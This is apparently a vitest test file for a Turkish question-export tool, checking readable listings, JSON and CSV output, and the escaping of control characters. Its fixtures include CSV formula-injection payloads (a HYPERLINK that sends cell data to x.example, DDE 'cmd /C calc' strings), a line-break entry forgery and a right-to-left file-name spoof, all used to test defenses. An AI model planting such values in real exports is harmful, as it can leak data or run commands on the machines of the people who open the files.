/*
 * Tests the Turkish readable listing and the JSON export directly, then the command line as a
 * separate process on a temporary database. The direct tests pass in objects and compare exact
 * text, including how control and invisible characters are escaped. The command-line tests share
 * one database, filled once before them and only read afterwards. It holds the same two questions
 * plus one made of spreadsheet formulas, and a staff status and note set through the console's
 * store.
 */
import { execFile } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { formatJson, formatReadable } from './export.ts';
import { openConsoleStore } from '../store/console-open.ts';
import { openQuestionStore, type StoredQuestion } from '../store/index.ts';

const NEWER: StoredQuestion = {
  id: 2,
  receivedAt: '2024-03-02T08:30:00.000Z',
  a: 'a',
  name: 'Şule "Şu" Çınar',
  email: 'sule@örnek.tr',
  question: 'Su, ne zaman?\nİkinci satır\r\nüçüncü',
};
/**
 * Received at 21:05 UTC on 1 March, which is 00:05 on 2 March in Turkey, so the listing has to
 * move the date as well as the hour.
 */
const OLDER: StoredQuestion = {
  id: 1,
  receivedAt: '2024-03-01T21:05:09.123Z',
  a: 'a',
  name: '',
  email: '',
  question: 'renk \u001b[31mkırmızı\u001b[0m 🎉',
};

/**
 * Its fields start with =, + and @, which spreadsheets take as the start of a formula.
 */
const FORMULAS: StoredQuestion = {
  id: 3,
  receivedAt: '2024-03-03T10:00:00.000Z',
  a: 'a',
  name: '=HYPERLINK("http://x.example/?"&A1,"tıkla")',
  email: "+cmd|' /C calc'!A0",
  question: "@SUM(1+1)*cmd|' /C calc'!A0",
};

describe('readable listing', () => {
  // Shared with the erasure test below, which expects this same text followed by the erasure
  // lines.
  const text = formatReadable([NEWER, OLDER]);

  it('shows time, name, e-mail and question of each, in the order given', () => {
    // Values line up in the tenth column: "E-posta:" is the longest label with 8 characters, plus
    // one space. Further lines of a question are indented by the same 9 spaces.
    expect(text).toBe(
      [
        '#2  02.03.2024 11:30',
        'Ad:      Şule "Şu" Çınar',
        'E-posta: sule@örnek.tr',
        'Soru:    Su, ne zaman?',
        '         İkinci satır',
        '         üçüncü',
        '',
        '#1  02.03.2024 00:05',
        'Ad:      (boş)',
        'E-posta: (boş)',
        'Soru:    renk \\u{1b}[31mkırmızı\\u{1b}[0m 🎉',
        '',
        '2 soru',
        '',
      ].join('\n'),
    );
  });

  it('ends with what erasures took, by count and receipt times', () => {
    const erasures = [
      {
        at: '2024-06-29T21:00:00.000Z',
        reason: 'retention' as const,
        count: 12,
        firstReceivedAt: '2024-01-05T09:00:00.000Z',
        lastReceivedAt: '2024-03-31T20:00:00.000Z',
      },
      {
        at: '2024-07-02T10:00:00.000Z',
        reason: 'request' as const,
        count: 1,
        firstReceivedAt: '2024-04-02T08:00:00.000Z',
        lastReceivedAt: '2024-04-02T08:00:00.000Z',
      },
    ];
    // The leading empty string gives the blank line before the erasures. 21:00 UTC on 29 June is
    // printed as 00:00 on 30 June, three hours on.
    const tail = [
      '',
      '30.06.2024 00:00 silindi (saklama süresi doldu): 12 soru, alınma 05.01.2024 12:00 – 31.03.2024 23:00',
      '02.07.2024 13:00 silindi (kişisel veri talebi): 1 soru, alınma 02.04.2024 11:00 – 02.04.2024 11:00',
      '',
    ].join('\n');
    expect(formatReadable([NEWER, OLDER], erasures)).toBe(text + tail);
    // Erasures are listed even when no question is left, after the line that says so.
    expect(formatReadable([], erasures)).toBe('Kayıtlı soru yok.\n' + tail);
  });

  it('cannot print an entry of its own through a name with line breaks', () => {
    // The name imitates the blank line, heading and label of a real entry; printed raw, it would
    // look like question 999.
    const fake = {
      ...OLDER,
      id: 3,
      name: 'Ali\n\n#999  01.03.2024 00:00\nAd:      Sahte',
    };
    const lines = formatReadable([fake]).split('\n');
    // Only a line break could put the forged heading at the start of a line, so a single line
    // starting with # shows that the breaks were escaped.
    expect(lines.filter((line) => line.startsWith('#'))).toEqual(['#3  02.03.2024 00:05']);
    expect(lines[1]).toBe('Ad:      Ali\\u{a}\\u{a}#999  01.03.2024 00:00\\u{a}Ad:      Sahte');
  });

  it.each([
    ['a right-to-left override', 'abc\u202Egpj.exe', 'abc\\u{202e}gpj.exe'],
    ['isolates and marks', '\u2067x\u2069\u200F\u061C', '\\u{2067}x\\u{2069}\\u{200f}\\u{61c}'],
    [
      'invisible characters',
      'a\u200Bb\u2060c\uFEFFd\u00ADe',
      'a\\u{200b}b\\u{2060}c\\u{feff}d\\u{ad}e',
    ],
    ['line and paragraph separators', 'a\u2028b\u2029c\u0085d', 'a\\u{2028}b\\u{2029}c\\u{85}d'],
    ['a carriage return', 'a\rb', 'a\\u{d}b'],
    ['a joiner outside an emoji sequence', 'a\u200Db', 'a\\u{200d}b'],
    ['an emoji sequence, kept', 'aile 👨‍👩‍👧 🏳️‍🌈', 'aile 👨‍👩‍👧 🏳️‍🌈'],
    ['a tab, kept', 'a\tb', 'a\tb'],
  ])('shows %s in a name and an e-mail as escapes', (_label, value, shown) => {
    // One value serves all three fields because no row holds an LF or CRLF, the only breaks a
    // question keeps. A lone carriage return is escaped in the question too.
    const text = formatReadable([{ ...OLDER, name: value, email: value, question: value }]);
    // The line break at the end of the expected text makes sure nothing follows the value
    // unescaped.
    expect(text).toContain(`Ad:      ${shown}\n`);
    expect(text).toContain(`E-posta: ${shown}\n`);
    expect(text).toContain(`Soru:    ${shown}\n`);
  });

  it('says so when there is nothing', () => {
    expect(formatReadable([])).toBe('Kayıtlı soru yok.\n');
  });
});

describe('exports', () => {
  it('writes JSON that reads back to the same values', () => {
    const parsed = JSON.parse(formatJson([NEWER, OLDER])) as unknown;
    // Field a is missing from the expected objects because the export's column list leaves it out.
    expect(parsed).toEqual(
      [NEWER, OLDER].map(({ id, receivedAt, name, email, question }) => ({
        id,
        receivedAt,
        name,
        email,
        question,
      })),
    );
  });
});

describe('npm run questions', () => {
  // Node with tsx's loader, as the npm script runs it, without npx finding tsx each time. Each
  // run is a process of its own: the limits only guard against a hang on a busy machine.
  const execute = promisify(execFile);
  // Taken from the test's own folder, so the run does not depend on the working directory.
  const cli = join(import.meta.dirname, 'cli.ts');
  // Runs under the same Node binary as the tests, with tsx's loader given by its resolved address.
  const questions = (args: string[], database: string) =>
    execute(process.execPath, ['--import', import.meta.resolve('tsx'), cli, ...args], {
      env: { ...process.env, QUESTIONS_DB: database },
    });
  const LIMIT = 120_000;
  let dir: string;
  let file: string;

  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'questions-cli-'));
    file = join(dir, 'q.sqlite');
    const store = await openQuestionStore(file);
    // The store numbers rows by insertion, whatever id the object carries: FORMULAS becomes 1,
    // OLDER 2 and NEWER 3.
    await store.add({ ...FORMULAS });
    await store.add({ ...OLDER });
    await store.add({ ...NEWER });
    await store.close();
    // Hides the global console inside this hook.
    const console = await openConsoleStore(file);
    // 3 is NEWER's id in the database, not the id written in FORMULAS.
    await console.setQuestionStatus(3, 'yanitlandi', {
      note: 'Arandı',
      by: 'ayse',
      at: '2024-03-02T10:00:00.000Z',
    });
    await console.close();
  }, LIMIT);
  afterAll(() => rmSync(dir, { recursive: true, force: true }));

  it(
    'exports the database named by QUESTIONS_DB as JSON, newest first',
    async () => {
      const json = await questions(['--json'], file);
      // FORMULAS comes last although its receipt time is the latest: newest first follows the
      // order of adding, not receivedAt.
      expect((JSON.parse(json.stdout) as { name: string }[]).map((q) => q.name)).toEqual([
        NEWER.name,
        OLDER.name,
        FORMULAS.name,
      ]);
    },
    LIMIT,
  );

  it(
    'exports CSV with formulas defused, and as they are with --raw',
    async () => {
      const csv = await questions(['--csv'], file);
      // The split also cuts NEWER's question at its own CRLF, so the records are joined again
      // before they are matched.
      const lines = csv.stdout.split('\r\n');
      // The console's columns, with what staff did with each question.
      expect(lines[0]).toBe(
        '\ufeff"No";"Alınma zamanı";"Durum";"Ad";"E-posta";"Soru";"Not";"İşlem zamanı";"İşleyen"',
      );
      // The question's own CRLF stays inside its quoted field.
      expect(lines.slice(1).join('\r\n')).toMatch(
        /^"3";"02\.03\.2024 11:30";"Yanıtlandı";"Şule ""Şu"" Çınar";"sule@örnek\.tr";"Su, ne zaman\?\nİkinci satır\r\nüçüncü";"Arandı";"02\.03\.2024 13:00";"ayse"\r\n"2";/,
      );
      // The apostrophe goes inside the quotes, before the =, and makes a spreadsheet show the cell
      // as text. With --raw the = directly follows the quote.
      expect(csv.stdout).toContain(`;"'=HYPERLINK(`);
      const raw = await questions(['--csv', '--raw'], file);
      expect(raw.stdout).toContain(`;"=HYPERLINK(`);
    },
    LIMIT,
  );

  it(
    'prints the questions for a person by default',
    async () => {
      const readable = await questions([], file);
      expect(readable.stdout).toContain('\n3 soru\n');
    },
    LIMIT,
  );

  it(
    'refuses --raw alone, and a database that does not exist',
    async () => {
      // Wrong usage ends with 2, an absent database with 1.
      await expect(questions(['--raw'], file)).rejects.toMatchObject({ code: 2 });
      await expect(questions([], join(dir, 'absent.sqlite'))).rejects.toMatchObject({ code: 1 });
    },
    LIMIT,
  );
});
